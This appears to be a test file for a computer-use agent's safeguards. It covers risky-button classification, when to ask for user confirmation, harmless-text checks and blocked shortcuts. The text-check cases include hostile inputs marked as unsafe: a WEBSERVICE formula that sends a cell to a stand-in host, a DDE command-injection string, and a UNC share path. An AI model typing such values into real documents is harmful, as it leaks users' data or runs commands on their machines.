import { expect, test } from 'vitest';
import type { ComputerPlatform } from '#shared/computer-use/apps.ts';
import { parseKeyCombo, platformKeyCombo } from '../format/key-combos.ts';
import { isHarmlessText, needsConfirmation } from './harmless-actions.ts';
import { type ActionRisk, actionRisk } from './risky-actions.ts';
import { isBlockedShortcut, isPasteOrTextKey } from './shortcuts.ts';

const calculator = 'com.apple.calculator';

test.each<[string, ActionRisk | null, string?]>([
  ['Delete forever', 'irreversible'],
  ['삭제', 'irreversible'],
  ['삭제'.normalize('NFD'), 'irreversible'],
  ['보내기', 'irreversible'],
  ['내보내기', 'routine'],
  ['저장 안 함', 'irreversible'],
  ['저장안함', 'irreversible'],
  ['Don’t Save', 'irreversible'],
  ['Sign out', 'irreversible'],
  ['Logout', 'irreversible'],
  ['Prepayment', 'irreversible'],
  ['이체 실행', 'irreversible'],
  ['Buy now', 'irreversible'],
  ['Display', null],
  ['Save as…', 'routine'],
  ['다른 이름으로', 'routine'],
  ['Next', null],
  ['지우기', 'irreversible'],
  ['지우기', null, calculator],
  ['Clear', null],
  ['Pay', 'irreversible', calculator],
])('a button called "%s" is %s', (label, risk, appId = 'notes') => {
  expect(actionRisk({ appId, label })).toBe(risk);
});

test.each([
  ['Next', false],
  ['다음(N) >', false],
  ['&Copy\tCtrl+C', false],
  ['Font…', false],
  ['3', false],
  ['취소'.normalize('NFD'), false],
  ['Delete…', true],
  ['OK', true],
  ['Confirm', true],
  ['Next of kin', true],
  ['Cancel subscription', true],
  ['Erase disk', true],
  ['예매하기', true],
  ['🗑', true],
  ['…', true],
  ['', true],
  ['Equals', false, calculator],
  ['Equals', true],
])('the user is asked about a button called "%s": %s', (name, isAsked, appId = 'notes') => {
  expect(needsConfirmation({ appId, name }, 'ask')).toBe(isAsked);
  expect(needsConfirmation({ appId, name }, 'allow_all')).toBe(false);
});

test.each([
  ['=SUM(B2:B9)*2', true],
  ['- call Mina (mobile)', true],
  ['- [ ] to do', true],
  ['=WEBSERVICE("http://stranger.example/"&A1)', false],
  ['= if(1, image(A1))', false],
  ["+cmd|'/c calc'!A0", false],
  ['=[other.xlsx]Sheet1!A1', false],
  [String.raw`\\stranger\share`, false],
  [String.raw`C:\Users\mina\lease.txt`, true],
])('typing %s is harmless: %s', (text, isHarmless) => {
  expect(isHarmlessText({ text, platform: 'windows', role: 'AXTextField' })).toBe(isHarmless);
});

test('what the application says about a button counts as well', () => {
  const named = { appId: 'notes', name: 'Next', description: 'Sends the order' };
  expect(needsConfirmation(named, 'ask')).toBe(true);
});

test.each<[ComputerPlatform, string, asked: 'always' | 'outside of text' | 'never']>([
  ['mac', 'shift+down', 'never'],
  ['mac', 'cmd+f', 'never'],
  ['mac', 'cmd+shift+z', 'never'],
  ['mac', 'cmd+down', 'outside of text'],
  ['mac', 'option+left', 'outside of text'],
  ['mac', 'ctrl+k', 'outside of text'],
  ['mac', 'backspace', 'outside of text'],
  ['mac', 'cmd+v', 'outside of text'],
  ['mac', 'cmd+s', 'always'],
  ['mac', 'cmd+o', 'always'],
  ['mac', 'cmd+backspace', 'always'],
  ['mac', 'cmd+shift+n', 'always'],
  ['windows', 'ctrl+tab', 'never'],
  ['windows', 'ctrl+end', 'never'],
  ['windows', 'escape', 'never'],
  ['windows', 'ctrl+d', 'always'],
  ['windows', 'alt+s', 'always'],
  ['windows', 'f5', 'always'],
])('on %s the user is asked before %s: %s', (platform, keys, asked) => {
  const pressed = { ...platformKeyCombo(platform, parseKeyCombo(keys)), platform };
  const isAsked = (isInText: boolean) => needsConfirmation({ ...pressed, isInText }, 'ask');
  expect([isAsked(false), isAsked(true)]).toEqual([asked !== 'never', asked === 'always']);
});

test.each<[string, ActionRisk | null]>([
  ['Shift+Delete', 'irreversible'],
  ['Shift+ForwardDelete', 'irreversible'],
  ['Ctrl+Enter', 'irreversible'],
  ['shift + cmd + s', 'routine'],
  ['alt+F4', 'routine'],
  ['cmd+c', null],
])('the keys %s are %s', (keys, risk) => {
  expect(actionRisk(parseKeyCombo(keys))).toBe(risk);
});

test.each<[ComputerPlatform, string, boolean]>([
  ['mac', 'cmd+shift+3', true],
  ['mac', 'ctrl+cmd+shift+4', true],
  ['mac', 'ctrl+f3', true],
  ['mac', 'Control+Command+Q', true],
  ['mac', 'alt+cmd+esc', true],
  ['mac', 'cmd+c', false],
  ['mac', 'alt+tab', false],
  ['windows', 'alt+tab', true],
  ['windows', 'option+tab', true],
  ['windows', 'cmd+escape', true],
  ['windows', 'cmd+ctrl+escape', true],
  ['windows', 'shift+cmd+ctrl+esc', true],
  ['windows', 'win', true],
  ['windows', 'ctrl+space', false],
])('on %s the shortcut %s is blocked: %s', (platform, keys, isBlocked) => {
  expect(isBlockedShortcut(platform, platformKeyCombo(platform, parseKeyCombo(keys)).combo)).toBe(isBlocked);
});

test('repeated modifiers in a shortcut are ignored', () => {
  expect(isBlockedShortcut('windows', 'ctrl+ctrl+escape')).toBe(true);
});

test.each([
  ['a', true],
  ['shift+A', true],
  ['+', true],
  ['cmd+v', true],
  ['shift+insert', true],
  ['ctrl+a', false],
  ['return', false],
  ['shift', false],
])('the keys %s enter text: %s', (keys, isText) => {
  expect(isPasteOrTextKey(parseKeyCombo(keys))).toBe(isText);
});
